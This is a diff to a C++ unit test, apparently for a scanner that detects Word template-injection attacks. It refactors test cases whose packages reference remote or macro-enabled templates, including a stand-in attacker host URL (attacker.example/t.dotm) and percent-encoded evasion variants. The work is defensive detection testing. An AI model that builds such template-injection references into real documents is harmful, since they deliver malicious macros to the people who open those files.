@@ -247,35 +247,25 @@ std::vector<t::PkgMember> templateParts(const std::string& rels, const std::stri
 
 TEST(OoxmlExtendAttack, TemplatesAndFramesets) {
   const std::string http = "http://attacker.example/t.dotm";
+  // An attached template at `target`, named by the settings.
+  auto attached = [](const std::string& target) {
+    return templateParts(Rel("rId1", kAttached, target, "External"),
+                         settingsWith("<w:attachedTemplate r:id=\"rId1\"/>"));
+  };
   struct Case {
     const char* what;
     std::vector<t::PkgMember> parts;
     std::string name;
   } cases[] = {
-      {"remote template referenced from the settings",
-       templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
-       "MSWord.TemplateInjection.a"},
-      {"a local template without macros",
-       templateParts(Rel("rId1", kAttached, "file:///C:/T/normal.dotx", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
-       ""},
-      {"a local template with macros",
-       templateParts(Rel("rId1", kAttached, "FILE:///C:/T/evil.DOTM", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
-       "MSWord.TemplateInjection.a"},
+      {"remote template referenced from the settings", attached(http), "MSWord.TemplateInjection.a"},
+      {"a local template without macros", attached("file:///C:/T/normal.dotx"), ""},
+      {"a local template with macros", attached("FILE:///C:/T/evil.DOTM"), "MSWord.TemplateInjection.a"},
       // Targets as Word resolves them, percent-decoded.
-      {"a remote template, percent-encoded",
-       templateParts(Rel("rId1", kAttached, "%68ttp://attacker.example/t.dotm", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+      {"a remote template, percent-encoded", attached("%68ttp://attacker.example/t.dotm"),
        "MSWord.TemplateInjection.a"},
-      {"a local template with macros, its extension percent-encoded",
-       templateParts(Rel("rId1", kAttached, "file:///C:/T/evil.dot%6D", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
+      {"a local template with macros, its extension percent-encoded", attached("file:///C:/T/evil.dot%6D"),
        "MSWord.TemplateInjection.a"},
-      {"a local template without macros, its scheme percent-encoded",
-       templateParts(Rel("rId1", kAttached, "%66ile:///C:/T/normal.dotx", "External"),
-                     settingsWith("<w:attachedTemplate r:id=\"rId1\"/>")),
-       ""},
+      {"a local template without macros, its scheme percent-encoded", attached("%66ile:///C:/T/normal.dotx"), ""},
       {"the template not referenced",
        templateParts(Rel("rId1", kAttached, http, "External"), settingsWith("<w:attachedTemplate r:id=\"rId2\"/>")),
        ""},
